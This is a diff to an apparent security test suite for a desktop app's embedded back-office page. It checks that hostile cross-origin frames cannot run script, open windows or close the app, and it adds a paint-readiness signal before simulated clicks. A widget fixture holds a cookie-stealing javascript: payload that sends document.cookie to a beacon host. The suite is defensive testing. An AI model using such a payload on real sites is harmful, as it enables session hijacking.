@@ -7,6 +7,7 @@ import { backOfficeHost } from './support/backOffice';
 import { eventually } from './support/harness';
 import { attachment, clickWindow, page, siteRuns, sitesEngineArgs } from './support/hostileSites';
 import type { Site } from './support/hostileSites';
+import { whenPainted } from './support/paintedPage';
 
 const execute = promisify(execFile);
 
@@ -27,6 +28,7 @@ const home = `<!doctype html>
   <button id="own" onclick="window.open('/popped?from=back-office')">open</button>
   <iframe src="https://${widgetHost}/widget"></iframe>
   <script>
+    ${whenPainted('/painted')}
     // The app has taken its window over once the history holds the entry it adds.
     const told = setInterval(() => {
       if (history.length === 2) fetch('/history?length=2').then(() => clearInterval(told));
@@ -41,6 +43,7 @@ const widget = `<!doctype html>
 <body>
   <button onclick="window.open('https://${backOfficeHost}/popped?from=widget')">widget</button>
   <script>
+    ${whenPainted('/painted')}
     addEventListener('load', () => {
       const opened = [
         window.open("javascript:fetch('https://${beaconHost}/steal?c='+document.cookie)"),
@@ -63,6 +66,7 @@ const closing = `<!doctype html>
 <style>button { position: fixed; inset: 0; width: 100%; height: 100% }</style></head>
 <body><button onclick="window.close(); fetch('/asked?history=' + history.length)">close</button>
 <script>
+  ${whenPainted('/painted')}
   // Says each length its history takes, so that a test clicks once the app has taken it over.
   let told = 0;
   setInterval(() => {
@@ -91,7 +95,7 @@ const runs = siteRuns('hostile', [
         page(response, `<iframe src="https://${beaconHost}/outer"></iframe>`);
       else
         response
-          .writeHead(['/landed', '/asked', '/history'].includes(path ?? '') ? 204 : 404)
+          .writeHead(['/landed', '/asked', '/history', '/painted'].includes(path ?? '') ? 204 : 404)
           .end();
     },
   ],
@@ -135,7 +139,9 @@ test("a frame of another origin can neither run script as the back-office nor op
   const windows = (await display.windowNames()).sort();
   // A click in the attacker's frame opens a pop-up that the engine lets through: the frame may
   // not load it in the back-office window all the same.
-  await clickWindow(display, '^Back office$', 0.75, 0.5);
+  await clickWindow(display, '^Back office$', 0.75, 0.5, () =>
+    attacker.requests.includes('/painted'),
+  );
   const closed =
     'A pop-up opened by a frame of another origin was closed: only the back-office itself opens windows.';
   await eventually(() => lines(app.stderr()).includes(closed), 'the closed pop-up');
@@ -146,7 +152,9 @@ test("a frame of another origin can neither run script as the back-office nor op
     async () => JSON.stringify((await display.windowNames()).sort()) === JSON.stringify(windows),
     'the window of the closed pop-up gone',
   );
-  await clickWindow(display, '^Back office$', 0.25, 0.5);
+  await clickWindow(display, '^Back office$', 0.25, 0.5, () =>
+    backOffice.requests.includes('/painted'),
+  );
   await eventually(
     async () => (await display.windowNames()).find((name) => name.startsWith('Popped')),
     "the pop-up's window",
@@ -184,11 +192,10 @@ test('the page cannot end the app: its window.close() is refused and said once; 
     "The back-office page asked to close the app's window; it stays open, and closing it ends the app.";
   const asked = () => backOffice.requests.filter((url) => url.startsWith('/asked')).length;
   for (const times of [1, 2]) {
-    // A window just shown may take a first click for its focus alone: clicked until it is heard.
-    for (let tries = 0; asked() < times && tries < 10; tries += 1) {
-      await clickWindow(display, '^Back office$', 0.5, 0.5);
-      await eventually(() => asked() >= times, 'a click', 1_000).catch(() => {});
-    }
+    await clickWindow(display, '^Back office$', 0.5, 0.5, () =>
+      backOffice.requests.includes('/painted'),
+    );
+    await eventually(() => asked() >= times, 'the click heard');
     expect(asked()).toBe(times);
     await eventually(() => lines(run.stderr()).includes(refused), 'the refusal said');
   }
